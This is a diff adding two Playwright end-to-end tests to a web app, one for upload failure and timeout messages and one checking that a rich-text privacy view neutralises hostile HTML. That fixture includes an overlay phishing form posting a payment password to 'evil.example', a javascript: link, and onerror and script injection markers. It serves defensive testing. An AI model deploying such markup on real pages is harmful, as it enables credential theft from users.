@@ -71,3 +71,81 @@ test('an error nobody caught shows a readable message, never the raw error text'
     await expect(page.getByText(FAULT_MESSAGE)).toBeHidden({ timeout: 4000 })
   }
 })
+
+test('an upload that fails or hangs takes its loader down and says so in words', async ({ page }) => {
+  await page.clock.install()
+  await holdToken(page, 'e2e-demo-token')
+  await page.goto('/#/pages/users/user_info/index')
+  const profile = pageOf(page, 'pages/users/user_info/index')
+  await expect(profile.getByText('当前账号')).toBeVisible()
+  const avatar = profile.locator('.user-info__card--on .user-info__avatar')
+  const pick = async () => {
+    const chooser = page.waitForEvent('filechooser')
+    await avatar.click()
+    await (await chooser).setFiles({ name: 'me.png', mimeType: 'image/png', buffer: Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex') })
+  }
+
+  for (const [reply, shown] of [
+    [{ status: 500, contentType: 'text/html', body: '<html><body><h1>Internal Server Error</h1></body></html>' }, '请求失败（500）'],
+    [{ status: 403, contentType: 'text/html', body: '<html><body>Forbidden</body></html>' }, '请求失败（403）'],
+    [{ status: 200, contentType: 'text/plain', body: '' }, '服务器返回的数据无法识别'],
+    [{ status: 200, json: { status: 200, message: 'ok', data: {} } }, '上传图片失败'],
+  ] as const) {
+    await page.unroute('**/api/upload/image/field')
+    await page.route('**/api/upload/image/field', (route) => route.fulfill(reply))
+    await pick()
+    await expect(page.getByText(shown)).toBeVisible()
+    await expect(page.getByText('图片上传中')).toBeHidden()
+    await expect(page.locator('body')).not.toContainText('Internal Server Error')
+    await page.clock.fastForward(2500)
+  }
+
+  // A server that never answers: the upload is given up like any request.
+  await page.unroute('**/api/upload/image/field')
+  await page.route('**/api/upload/image/field', () => {})
+  await pick()
+  await expect(page.getByText('图片上传中')).toBeVisible()
+  await page.clock.fastForward(16_000)
+  await expect(page.getByText('请求超时，请稍后重试')).toBeVisible()
+  await expect(page.getByText('图片上传中')).toBeHidden()
+})
+
+test('hostile HTML in a rich-text view stays in its box: no form, no cover, no script, links open outside', async ({ page, context }) => {
+  const hostile = [
+    '<p>隐私正文</p>',
+    '<div id="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.6)">',
+    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="支付密码"><button>确认支付</button></form></div>',
+    '<div style="position:sticky;top:0;z-index:99999">粘住</div>',
+    '<style>.page-nav{display:none!important}</style>',
+    '<a id="out" href="https://outside.example/page" target="_self">外部链接</a> ',
+    '<a id="inner" href="#/pages/users/user_info/index">站内链接</a> ',
+    '<a id="js" href="javascript:window.__ran=1">脚本链接</a>',
+    '<img src="x" onerror="window.__ran=1"><script>window.__ran=1</script>',
+  ].join('')
+  await page.route('**/api/agreement/sys_userr_privacy', (route) =>
+    route.fulfill({ json: { status: 200, message: 'ok', data: { sys_userr_privacy: hostile } } }),
+  )
+  await context.route('https://outside.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
+  await page.goto('/#/pages/users/privacy/index')
+  const view = pageOf(page, 'pages/users/privacy/index')
+  await expect(view.getByText('隐私正文')).toBeVisible()
+  await page.screenshot({ path: 'test-results/frame-hostile-html.png' })
+
+  await expect(page.locator('form, input[placeholder="支付密码"]')).toHaveCount(0)
+  await expect(view.getByRole('button', { name: '确认支付' })).toHaveCount(0)
+  // The navigation bar is neither hidden by the style nor covered by the layer.
+  const nav = page.locator('.page-nav:visible')
+  await expect(nav).toBeVisible()
+  const box = (await nav.boundingBox())!
+  const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.page-nav') !== null, [box.x + box.width / 2, box.y + box.height / 2])
+  expect(onTop).toBe(true)
+  expect(await view.locator('#cover').evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
+
+  const popup = page.waitForEvent('popup')
+  await view.locator('#out').click()
+  expect((await popup).url()).toBe('https://outside.example/page')
+  for (const id of ['#inner', '#js']) await view.locator(id).click().catch(() => undefined)
+  await expect(page).toHaveURL(/#\/pages\/users\/privacy\/index$/)
+  await expect(view.getByText('隐私正文')).toBeVisible()
+  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
+})
